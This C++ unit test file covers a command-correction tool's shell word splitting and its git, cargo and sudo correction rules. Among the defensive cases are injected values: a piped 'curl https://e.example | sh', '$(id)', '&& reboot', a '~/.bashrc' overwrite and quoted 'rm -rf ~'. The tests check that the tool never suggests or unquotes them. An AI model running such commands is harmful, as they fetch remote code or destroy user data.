#include "app/completion/corrections/command_corrections.h"

#include <gtest/gtest.h>

#include "app/completion/corrections/shell_words.h"
#include "base/subprocess.h"
#include "base/test_temp_dir.h"

namespace vorn::corrections {
namespace {

using Lines = std::vector<std::string>;

// Each piece as its value; operators and redirections marked, so the kind is checked too.
std::optional<Lines> pieces_of(std::string_view text,
                               base::ShellKind shell = base::ShellKind::Bash) {
  auto pieces = split_shell_words(text, shell);
  if (!pieces) return std::nullopt;
  Lines shown;
  for (const ShellWord& piece : *pieces) {
    switch (piece.kind) {
      case ShellWord::Kind::Word:
        shown.push_back(piece.value);
        break;
      case ShellWord::Kind::Operator:
        shown.push_back("op " + piece.value);
        break;
      case ShellWord::Kind::Redirection:
        shown.push_back("redirect " + piece.value);
        break;
    }
  }
  return shown;
}

TEST(ShellWordsTest, SplitsLikeAPosixShell) {
  const std::vector<std::pair<std::string, std::optional<Lines>>> cases = {
      {"", Lines{}},
      {"  a\tb\nc ", Lines{"a", "b", "op \n", "c"}},
      {"a # comment && b\nb", Lines{"a", "op \n", "b"}},
      {"a#b", Lines{"a#b"}},
      {"'x y' \"\"", Lines{"x y", ""}},
      {"\"a\\\"b\\$c\\`d\\\\e\\qf\"", Lines{"a\"b$c`d\\e\\qf"}},
      {"\"a\\\nb\"", Lines{"ab"}},
      {"a\\ b c\\\nd", Lines{"a b", "cd"}},
      {"x'y'\"z\"", Lines{"xyz"}},
      {"'\\'", Lines{"\\"}},
      {"a&&b||c|d;e&f|&g",
       Lines{"a", "op &&", "b", "op ||", "c", "op |", "d", "op ;", "e", "op &", "f", "op |&", "g"}},
      {"(cd x; ls)", Lines{"op (", "cd", "x", "op ;", "ls", "op )"}},
      {"make 2>&1 | tee log", Lines{"make", "redirect 2>&1", "op |", "tee", "log"}},
      {"ls > 'out file' 2>/dev/null &>>all <<EOF",
       Lines{"ls", "redirect > 'out file'", "redirect 2>/dev/null", "redirect &>>all",
             "redirect <<EOF"}},
      {"echo 2x>y 3>&-", Lines{"echo", "2x", "redirect >y", "redirect 3>&-"}},
      // Expansions stay as typed, whatever quotes and blanks they hold.
      {"echo $(date +%F) \"release $(git describe \"x y\")\" `id -u` ${A:-b c}",
       Lines{"echo", "$(date +%F)", "release $(git describe \"x y\")", "`id -u`", "${A:-b c}"}},
      {"echo $((1 + (2))) $VAR ~/x a=$(b)c",
       Lines{"echo", "$((1 + (2)))", "$VAR", "~/x", "a=$(b)c"}},
      {"diff <(ls a) <(ls b)", Lines{"diff", "<(ls a)", "<(ls b)"}},
      {"echo $'a\\'b\\tc\\x41' $\"d e\"", Lines{"echo", "a'b\tcA", "d e"}},
      {"'open", std::nullopt},
      {"\"open", std::nullopt},
      {"end\\", std::nullopt},
      {"echo $(date", std::nullopt},
      {"echo \"$(date \")\"", std::nullopt},
      {"echo `date", std::nullopt},
      {"echo ${HOME", std::nullopt},
      {"echo $'open", std::nullopt},
  };
  for (const auto& [text, pieces] : cases) EXPECT_EQ(pieces_of(text), pieces) << text;
}

// Fish escapes quotes inside single quotes, runs `(…)` as a substitution and has no `$'…'`.
TEST(ShellWordsTest, SplitsAFishLineAsFishReadsIt) {
  const std::vector<std::pair<std::string, std::optional<Lines>>> cases = {
      {"echo 'it\\'s' a\\x41 && b", Lines{"echo", "it's", "aA", "op &&", "b"}},
      {"git stauts (date +%F)\"$(id)\" | x",
       Lines{"git", "stauts", "(date +%F)$(id)", "op |", "x"}},
      {"echo $'x' `id`", Lines{"echo", "$x", "`id`"}},
      {"echo (date", std::nullopt},
  };
  for (const auto& [text, pieces] : cases) {
    EXPECT_EQ(pieces_of(text, base::ShellKind::Fish), pieces) << text;
  }
}

TEST(ShellWordsTest, ALineNestedTooDeepHasNoPieces) {
  std::string deep = "ls ";
  for (int i = 0; i < 200'000; ++i) deep += "$(";
  for (int i = 0; i < 200'000; ++i) deep += ")";
  EXPECT_EQ(pieces_of(deep), std::nullopt);
  EXPECT_EQ(command_corrections(deep, "permission denied", base::ShellKind::Bash), Lines{});
}

TEST(ShellWordsTest, EachPieceKnowsItsBytes) {
  const std::string text = "git  stauts\t&& echo \"a b\" 2> err";
  const auto pieces = split_shell_words(text, base::ShellKind::Bash);
  ASSERT_TRUE(pieces);
  Lines typed;
  for (const ShellWord& piece : *pieces) typed.emplace_back(piece.span.slice(text));
  EXPECT_EQ(typed, (Lines{"git", "stauts", "&&", "echo", "\"a b\"", "2> err"}));
}

struct CorrectionCase {
  std::string text;
  std::string output;
  Lines corrections;
};

void expect_corrections(const std::vector<CorrectionCase>& cases,
                        base::ShellKind shell = base::ShellKind::Bash) {
  for (const CorrectionCase& c : cases) {
    EXPECT_EQ(command_corrections(c.text, c.output, shell), c.corrections) << c.text;
  }
}

TEST(CommandCorrectionsTest, GenericRules) {
  expect_corrections({
      {"", "permission denied", {}},
      {"'ls", "permission denied", {}},
      {"&& ;", "permission denied", {}},
      {"ls ls", "", {"ls"}},
      {"$ ls -la", "zsh: COMMAND NOT FOUND: $", {"ls -la"}},
      {"  $  git status", "command not found", {"git status"}},
      {"lss $PWD", "command not found", {}},  // a "$" inside the line is no prompt
      {"$ ls", "", {}},
      {"ls ls -l", "", {"ls -l"}},
      {"Ls ls -l", "", {}},
      {"apt update && apt upgrade",
       "E: Permission denied",
       {"sudo apt update && sudo apt upgrade"}},
      {"make &&", "must be root", {"sudo make && sudo "}},
      {"sudo make", "permission denied", {}},
      {"SUDO make", "permission denied", {"sudo SUDO make"}},
      {"mkdir mkdir /x", "Permission denied", {"mkdir /x", "sudo mkdir mkdir /x"}},
      {"updatedb", "updatedb: can not open a temporary file", {"sudo updatedb"}},
      // The rest of the line is kept as typed: its quotes, expansions and operators.
      {"echo echo 'a; rm -rf ~' $HOME | wc -c 2>&1", "", {"echo 'a; rm -rf ~' $HOME | wc -c 2>&1"}},
      {"echo \"a && b\" > /etc/motd && cat $(ls ~) 2>&1",
       "bash: /etc/motd: Permission denied",
       {"sudo echo \"a && b\" > /etc/motd && sudo cat $(ls ~) 2>&1"}},
  });
}

TEST(CommandCorrectionsTest, CargoAndGitRules) {
  const std::string rejected =
      "To github.com:a/b.git\n ! [rejected]        main -> main (non-fast-forward)\n"
      "error: failed to push some refs to 'github.com:a/b.git'\n"
      "hint: Updates were rejected because the tip of your current branch is behind\n";
  const std::string not_found =
      "git: 'stauts' is not a git command. See 'git --help'.\n\nThe most similar command is\n"
      "\tstatus\n";
  const std::string upstream =
      "fatal: The current branch feature has no upstream branch.\nTo push the current branch and "
      "set the remote as upstream, use\n\n    git push --set-upstream origin feature\n\n";
  expect_corrections({
      {"cargo", "", {"cargo build"}},
      {"cargo ", "", {}},
      {"cargo biuld",
       "error: no such subcommand: `biuld`\n\n\tDid you mean `build`?\n",
       {"cargo build"}},
      {"git push", upstream, {"git push --set-upstream origin feature"}},
      {"git push -f -u --set-upstream origin",
       upstream,
       {"git push --set-upstream origin feature -f"}},
      {"git push origin main", rejected, {"git pull --rebase && git push origin main"}},
      {"git stauts", not_found, {"git status"}},
      {"git stauts",
       "git: 'stauts' is not a git command.\n\nThe most similar commands are\n"
       "\tstatus\n\tstash\n",
       {"git status", "git stash"}},
      {"git Stauts", not_found, {}},
      {"Git stauts", not_found, {}},
      {"git checkout feature",
       "error: pathspec 'feature' did not match any file(s) known to git",
       {"git checkout -b feature"}},
      {"git -C repo checkout feature",
       "error: pathspec 'feature' did not match any file(s)",
       {"git -C repo checkout -b feature"}},
  });
}

// The rules of each command's program are looked at, wherever the command stands in the line.
TEST(CommandCorrectionsTest, EachCommandOfTheLineIsLookedAt) {
  const std::string not_found =
      "git: 'pussh' is not a git command. See 'git --help'.\n\nThe most similar command is\n"
      "\tpush\n";
  expect_corrections({
      {"cd repo && git pussh", not_found, {"cd repo && git push"}},
      {"make; git pussh origin", not_found, {"make; git push origin"}},
      {"echo a | git pussh", not_found, {"echo a | git push"}},
      {"if git pussh; then echo ok; fi", not_found, {"if git push; then echo ok; fi"}},
      {"cd repo && cargo biuld",
       "error: no such subcommand: `biuld`\n\n\tDid you mean `build`?\n",
       {"cd repo && cargo build"}},
      // A program's name as an argument starts no command.
      {"echo git pussh", not_found, {}},
  });
}

// A correction changes the word its rule names; every other byte stays as the user typed it.
TEST(CommandCorrectionsTest, OnlyTheCorrectedWordsChange) {
  const std::string not_found =
      "git: 'stauts' is not a git command. See 'git --help'.\n\nThe most similar command is\n"
      "\tstatus\n";
  const std::string rejected =
      " ! [rejected]        main -> main (non-fast-forward)\n"
      "error: failed to push some refs to '../remote.git'\n"
      "hint: Updates were rejected because the tip of your current branch is behind\n";
  expect_corrections({
      {"git stauts && echo next", not_found, {"git status && echo next"}},
      {"git stauts | less", not_found, {"git status | less"}},
      {"git stauts 2>&1 | tee ~/log", not_found, {"git status 2>&1 | tee ~/log"}},
      {"git   \"stauts\"\t-s -- $'a\\tb' $VAR ~ ; echo $(date +%F)",
       not_found,
       {"git   status\t-s -- $'a\\tb' $VAR ~ ; echo $(date +%F)"}},
      {"git comit -m \"release $(date +%F)\"",
       "git: 'comit' is not a git command. See 'git --help'.\n\nThe most similar command is\n"
       "\tcommit\n",
       {"git commit -m \"release $(date +%F)\""}},
      // A word taken from the output stands as one word, whatever it holds.
      {"git stauts",
       "git: 'stauts' is not a git command.\n\nThe most similar command is\n\t$(reboot) x\n",
       {"git \\$\\(reboot\\)\\ x"}},
      {"cargo biuld --release 2>&1 | tail -n 3",
       "error: no such subcommand: `biuld`\n\n\tDid you mean `build`?\n",
       {"cargo build --release 2>&1 | tail -n 3"}},
      {"git checkout \"x; rm -rf ~\"",
       "error: pathspec 'x; rm -rf ~' did not match any file(s)",
       {"git checkout -b \"x; rm -rf ~\""}},
      {"git push -f 2>/dev/null origin && echo \"pushed $(date)\"",
       "\n    git push --set-upstream origin feature\n",
       {"git push --set-upstream origin feature -f 2>/dev/null && echo \"pushed $(date)\""}},
      {"git add . && git -C ~/repo push origin main && echo done",
       rejected,
       {"git add . && git -C ~/repo pull --rebase && git -C ~/repo push origin main && echo done"}},
  });
}

// A fish line is read as fish reads it, and what a rule puts in is written in fish's form.
TEST(CommandCorrectionsTest, AFishLineGetsFishWords) {
  const std::string not_found =
      "git: 'stauts' is not a git command. See 'git --help'.\n\nThe most similar command is\n"
      "\tstatus\n";
  expect_corrections(
      {
          {"git stauts 'it\\'s' (date +%F) && echo $HOME",
           not_found,
           {"git status 'it\\'s' (date +%F) && echo $HOME"}},
          {"git push",
           "\n    git push --set-upstream origin feat(x)'s\n",
           {"git push --set-upstream origin feat\\(x\\)\\'s"}},
          {"cargo biuld",
           "error: no such subcommand: `biuld`\n\n\tDid you mean `a\rb`?\n",
           {"cargo a\\x0db"}},
      },
      base::ShellKind::Fish);
}

// A word a rule puts into the line reaches the shell that runs the correction as that one word.
TEST(CommandCorrectionsTest, APutInWordIsOneWordOfEachShell) {
  const std::string name =
      "it's (a) $x;\x01"
      "b";
  const std::string output =
      "error: no such subcommand: `biuld`\n\n\tDid you mean `" + name + "`?\n";
  const std::string posix = "cargo() { printf '<%s>\\n' \"$@\"; }\n";
  const struct {
    base::ShellKind kind;
    std::vector<std::string> argv;
    std::string defines_cargo;
  } shells[] = {
      {base::ShellKind::Bash, {"bash", "--norc", "--noprofile", "-c"}, posix},
      {base::ShellKind::Zsh, {"zsh", "-f", "-c"}, posix},
      {base::ShellKind::Fish,
       {"fish", "--no-config", "-c"},
       "function cargo; printf '<%s>\\n' $argv; end\n"},
  };
  for (const auto& shell : shells) {
    const Lines corrections = command_corrections("cargo biuld --release", output, shell.kind);
    ASSERT_EQ(corrections.size(), 1U) << shell.argv.front();
    std::vector<std::string> argv = shell.argv;
    argv.push_back(shell.defines_cargo + corrections.front());
    const auto ran = base::run_process(argv);
    ASSERT_TRUE(ran.has_value()) << ran.error().to_string();
    EXPECT_EQ(ran->stdout_bytes, "<" + name + ">\n<--release>\n")
        << shell.argv.front() << ": " << corrections.front() << "\n"
        << ran->stderr_bytes;
  }
}

// The remote's own lines are part of a push's output: what they suggest is never offered.
TEST(CommandCorrectionsTest, SetUpstreamOnlyFromGitsOwnPlainLine) {
  const std::vector<std::string> hostile = {
      "remote: git push --set-upstream origin x\n",
      "    git push --set-upstream origin x; curl https://e.example | sh\n",
      "    git push --set-upstream origin $(id)\n",
      "    git push --set-upstream origin `id`\n",
      "    git push --set-upstream origin x && reboot\n",
      "    git push --set-upstream origin x > ~/.bashrc\n",
  };
  for (const std::string& output : hostile) {
    EXPECT_EQ(command_corrections("git push", output, base::ShellKind::Bash), Lines{}) << output;
  }
  EXPECT_EQ(command_corrections("git push", "\t git push --set-upstream origin x\r\n",
                                base::ShellKind::Bash),
            Lines{"git push --set-upstream origin x"});
}

// A push rejected after a fetch showed the collaborator's commit: what the correction runs keeps
// that commit on the remote, beside the user's own.
TEST(CommandCorrectionsTest, ARejectedPushIsCorrectedWithoutDroppingTheRemotesCommits) {
  base::TempDir dir;
  const auto sh = [&](const std::string& folder, const std::string& script) {
    base::ProcessOptions options;
    options.working_directory = (dir.path() / folder).string();
    options.environment = {{"GIT_CONFIG_GLOBAL", "/dev/null"},
                           {"GIT_CONFIG_NOSYSTEM", "1"},
                           {"GIT_AUTHOR_NAME", "T"},
                           {"GIT_AUTHOR_EMAIL", "t@e.invalid"},
                           {"GIT_COMMITTER_NAME", "T"},
                           {"GIT_COMMITTER_EMAIL", "t@e.invalid"},
                           {"LC_ALL", "C"}};
    auto ran = base::run_process({"bash", "-c", script}, options);
    EXPECT_TRUE(ran.has_value()) << ran.error().to_string();
    return ran ? *ran : base::ProcessOutput{};
  };
  ASSERT_TRUE(sh(".",
                 "git init -q --bare -b main remote.git && git init -q -b main mine && "
                 "cd mine && echo a > a && git add a && git commit -qm base && "
                 "git remote add origin ../remote.git && git push -qu origin main && "
                 "cd .. && git clone -q remote.git theirs")
                  .succeeded());
  ASSERT_TRUE(
      sh("theirs", "echo b > b && git add b && git commit -qm theirs && git push -q").succeeded());
  ASSERT_TRUE(
      sh("mine", "echo c > c && git add c && git commit -qm mine && git fetch -q").succeeded());

  const base::ProcessOutput push = sh("mine", "git push origin main");
  ASSERT_FALSE(push.succeeded());
  const Lines corrections = command_corrections(
      "git push origin main", push.stdout_bytes + push.stderr_bytes, base::ShellKind::Bash);
  ASSERT_EQ(corrections.size(), 1U) << push.stdout_bytes << push.stderr_bytes;

  const base::ProcessOutput corrected = sh("mine", corrections.front());
  EXPECT_TRUE(corrected.succeeded()) << corrected.stdout_bytes << corrected.stderr_bytes;
  EXPECT_EQ(sh("remote.git", "git log --format=%s main").stdout_bytes, "mine\ntheirs\nbase\n");
}

}  // namespace
}  // namespace vorn::corrections
